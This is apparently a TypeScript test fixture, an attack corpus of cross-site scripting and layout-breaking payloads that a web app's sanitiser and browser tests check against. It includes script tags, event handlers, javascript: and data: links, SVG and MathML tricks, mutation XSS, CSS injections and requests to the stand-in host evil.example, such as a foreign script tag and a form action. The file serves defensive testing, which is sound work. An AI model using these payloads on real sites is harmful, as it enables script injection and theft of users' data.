/**
 * The attack corpus: what a hostile editor could put into server HTML and what a hostile user could
 * type into a text field. Every payload that ever ran would leave a trace the tests watch for: a
 * dialog (`alert`), a console line holding `PWNED`, the flag `window.__pwned`, or a request to
 * `evil.example` (no host of ours). The browser tests and the sanitiser's unit table share it.
 */

/** The foreign host every payload reaches for. */
export const FOREIGN_HOST = 'evil.example';
/** What a payload that ran writes to the console. */
export const MARKER = 'PWNED';

/**
 * Builds one script that leaves three traces in turn: a dialog, a flag on the window and a console
 * line. For example, `run('click')` gives
 * `alert('click');window.__pwned='click';console.log('PWNED click')`, so a failing check names the
 * payload that ran. The script holds single quotes and no double ones, which lets it sit inside a
 * double-quoted attribute. The name goes in unescaped, so it must not hold a quote or a backslash.
 * `alert` comes first and blocks the two later statements until the dialog is closed, which the
 * browser tests do by dismissing it.
 */
const run = (name: string) => `alert('${name}');window.__pwned='${name}';console.log('${MARKER} ${name}')`;
const evil = (file: string) => `https://${FOREIGN_HOST}/${file}`;

/**
 * One shape serves both tables, though their texts are used differently. Those of `markupAttacks`
 * are joined into one HTML body that the app renders as markup, while those of `textAttacks` are
 * stored one by one and must come back on the page character for character. A new entry in either
 * table is picked up by the browser tests without further wiring, because they loop over the
 * arrays.
 */
export interface Attack {
  /**
   * The label that failures are reported under. For markup it is also written into the page: `wide
   * box` becomes a block with `title="attack: wide box"`, and the overflow check looks up the
   * nearest such title to say which entry sticks out. It goes into that attribute unescaped, so it
   * must not hold a double quote. Names should differ within a table, or two entries could not be
   * told apart; the same name in both tables, such as `script tag`, does no harm.
   */
  name: string;
  text: string;
}

/** A word with no place to break, widest letters first: it has to wrap inside a 320 px screen. */
export const LONG_WORD = 'W'.repeat(50);

/** Server HTML for the rich-text places. */
export const markupAttacks: Attack[] = [
  { name: 'script tag', text: `<script>${run('script')}</script>` },
  { name: 'foreign script', text: `<script src="${evil('x.js')}"></script>` },
  { name: 'script in upper case', text: `<SCRIPT>${run('SCRIPT')}</SCRIPT>` },
  { name: 'img onerror', text: `<img src="x" onerror="${run('onerror')}">` },
  { name: 'img onload', text: `<img src="/static/images/empty.png" onload="${run('onload')}">` },
  { name: 'unquoted handler', text: `<img src=x onerror=${run('unquoted')}//>` },
  { name: 'body onload', text: `<body onload="${run('body')}">` },
  { name: 'mouse handler', text: `<p onmouseover="${run('mouseover')}" onclick="${run('click')}">悬停</p>` },
  { name: 'autofocus', text: `<input autofocus onfocus="${run('focus')}">` },
  { name: 'details toggle', text: `<details open ontoggle="${run('toggle')}"><summary>s</summary></details>` },
  { name: 'javascript link', text: `<a href="javascript:${run('link')}">点我</a>` },
  { name: 'cased and spaced link', text: `<a href="  JaVa&#x09;ScRiPt:${run('link-cased')}">点我</a>` },
  { name: 'vbscript link', text: '<a href="vbscript:msgbox(1)">点我</a>' },
  { name: 'data html link', text: `<a href="data:text/html,<script>${run('data-link')}</script>">点我</a>` },
  { name: 'foreign link', text: `<a href="${evil('')}" target="_blank">外链</a>` },
  { name: 'data svg picture', text: `<img src="data:image/svg+xml,<svg onload=${run('data-svg')}>">` },
  { name: 'javascript picture', text: `<img src="javascript:${run('img-js')}">` },
  { name: 'foreign picture', text: `<img src="${evil('p.png')}">` },
  { name: 'protocol-relative picture', text: `<img src="//${FOREIGN_HOST}/p.png">` },
  { name: 'srcset', text: `<img src="/static/images/empty.png" srcset="${evil('s.png')} 2x">` },
  { name: 'svg onload', text: `<svg onload="${run('svg')}"><circle r="5"></circle></svg>` },
  { name: 'svg script', text: `<svg><script>${run('svg-script')}</script></svg>` },
  {
    name: 'svg animate href',
    text: `<svg><a><animate attributeName="href" values="javascript:${run('animate')}"/><text y="20">点我</text></a></svg>`,
  },
  { name: 'svg use', text: `<svg><use href="data:image/svg+xml,<svg id='x' onload='${run('use')}'/>#x"/></svg>` },
  { name: 'svg foreign picture', text: `<svg><image href="${evil('i.png')}"/></svg>` },
  {
    name: 'svg foreignObject',
    text: `<svg><foreignObject><iframe srcdoc="<script>${run('fo')}</script>"></iframe></foreignObject></svg>`,
  },
  {
    name: 'mathml link',
    text: `<math><maction actiontype="statusline" href="javascript:${run('maction')}">x</maction></math>`,
  },
  { name: 'mathml xlink', text: `<math><mi xlink:href="javascript:${run('mi')}">y</mi></math>` },
  { name: 'iframe', text: `<iframe src="javascript:${run('iframe')}"></iframe>` },
  { name: 'iframe srcdoc', text: `<iframe srcdoc="<script>${run('srcdoc')}</script>"></iframe>` },
  { name: 'foreign frame', text: `<iframe src="${evil('frame')}"></iframe>` },
  { name: 'object', text: `<object data="data:text/html,<script>${run('object')}</script>"></object>` },
  { name: 'embed', text: `<embed src="${evil('e.swf')}">` },
  {
    name: 'form',
    text: `<form action="${evil('f')}"><button formaction="javascript:${run('form')}">提交</button></form>`,
  },
  { name: 'base', text: `<base href="${evil('')}">` },
  { name: 'meta refresh', text: `<meta http-equiv="refresh" content="0;url=javascript:${run('meta')}">` },
  { name: 'stylesheet link', text: `<link rel="stylesheet" href="${evil('x.css')}">` },
  { name: 'prefetch', text: `<link rel="prefetch" href="${evil('p')}">` },
  {
    name: 'style tag',
    text: `<style>@import url(${evil('i.css')});.rt-page{display:none!important;background:url(${evil('b.png')})}</style>`,
  },
  { name: 'style url', text: `<p style="background:url(${evil('u.png')})">背景</p>` },
  { name: 'style image-set', text: `<p style="background-image:image-set('${evil('set.png')}' 1x)">背景</p>` },
  { name: 'style escaped url', text: `<p style="background:u\\72l(${evil('esc.png')})">背景</p>` },
  { name: 'css expression', text: `<p style="width:expression(${run('expression')})">表达式</p>` },
  { name: 'css behavior', text: '<p style="behavior:url(#default#time2);-moz-binding:url(x.xml#x)">行为</p>' },
  { name: 'cover', text: '<div style="position:fixed;inset:0;z-index:99999;background:#000">遮罩</div>' },
  { name: 'wide box', text: '<div style="width:2000px;min-width:2000px">很宽的块</div>' },
  { name: 'pushed out', text: '<p style="margin-left:1500px;transform:translateX(900px)">推出去</p>' },
  { name: 'wide table', text: '<table width="1600" style="width:1600px"><tr><td>格</td><td>子</td></tr></table>' },
  { name: 'wide picture', text: '<img src="/static/images/empty.png" width="3000" height="10">' },
  { name: 'preformatted line', text: `<pre>${'长行'.repeat(20)} ${LONG_WORD}${LONG_WORD}</pre>` },
  { name: 'long word', text: `<p>${LONG_WORD}${LONG_WORD}</p>` },
  { name: 'long word in a cell', text: `<table><tr><td>${LONG_WORD}</td><td>${LONG_WORD}</td></tr></table>` },
  { name: 'long address', text: `<p>https://example.com/${'path/'.repeat(30)}</p>` },
  { name: 'nowrap', text: `<p style="white-space:nowrap">${'不换行的一句话'.repeat(12)}</p>` },
  { name: 'right-to-left override', text: '<p>\u202Egnp.exe\u202C 与 \u2067隔离\u2069 文字</p>' },
  { name: 'dir attribute', text: '<p dir="rtl"><bdo dir="rtl">倒过来</bdo></p>' },
  { name: 'combining marks', text: `<p>Z${'\u0336\u0334\u0335'.repeat(60)}</p>` },
  { name: 'broken nesting', text: '<p><b>粗<i>斜</p></b>残<table><td>表' },
  { name: 'closing the page', text: '</div></div></body></html><div class="rt-page">假页面</div>' },
  { name: 'comment', text: `<!-- --><img src=x onerror="${run('comment')}"> -->` },
  { name: 'cdata', text: `<![CDATA[><img src=x onerror="${run('cdata')}">]]>` },
  { name: 'noscript', text: `<noscript><p title="</noscript><img src=x onerror=${run('noscript')}>"></noscript>` },
  { name: 'template', text: `<template><img src=x onerror="${run('template')}"></template>` },
  { name: 'textarea', text: `<textarea><img src=x onerror="${run('textarea')}"></textarea>` },
  { name: 'vue template', text: "{{ constructor.constructor('alert(1)')() }}" },
  // last: the unclosed style would swallow whatever follows it
  { name: 'mutation', text: `<math><mtext><table><mglyph><style><img src=x onerror="${run('mxss')}">` },
];

/** Whether a text holds a direction override or isolate, which the server's text fields refuse. */
export const hasDirectionControl = (text: string): boolean => /[\u202a-\u202e\u2066-\u2069]/.test(text);

/** Texts a user could type: each at most 50 characters, so every title field takes it. */
export const textAttacks: Attack[] = [
  { name: 'script tag', text: "<script>alert('PWNED')</script>" },
  { name: 'img onerror', text: '<img src=x onerror=alert(1)>' },
  { name: 'svg onload', text: '<svg onload=alert(1)>' },
  { name: 'breaking out', text: '"><img src=x onerror=alert(1)>' },
  { name: 'quote handler', text: "' onmouseover='alert(1)" },
  { name: 'javascript address', text: 'javascript:alert(1)' },
  { name: 'data address', text: 'data:text/html,<b>hi</b>' },
  { name: 'foreign picture', text: `<img src=https://${FOREIGN_HOST}/a>` },
  { name: 'style tag', text: '<style>*{display:none}</style>' },
  { name: 'vue template', text: '{{constructor.constructor("alert(1)")()}}' },
  { name: 'entities', text: '&lt;b&gt;&amp;&#x3C;' },
  { name: 'long word', text: LONG_WORD },
  { name: 'long digits', text: '8'.repeat(50) },
  { name: 'right-to-left override', text: '\u202Egnp.exe' },
  { name: 'combining marks', text: `Z${'\u0336'.repeat(40)}` },
];
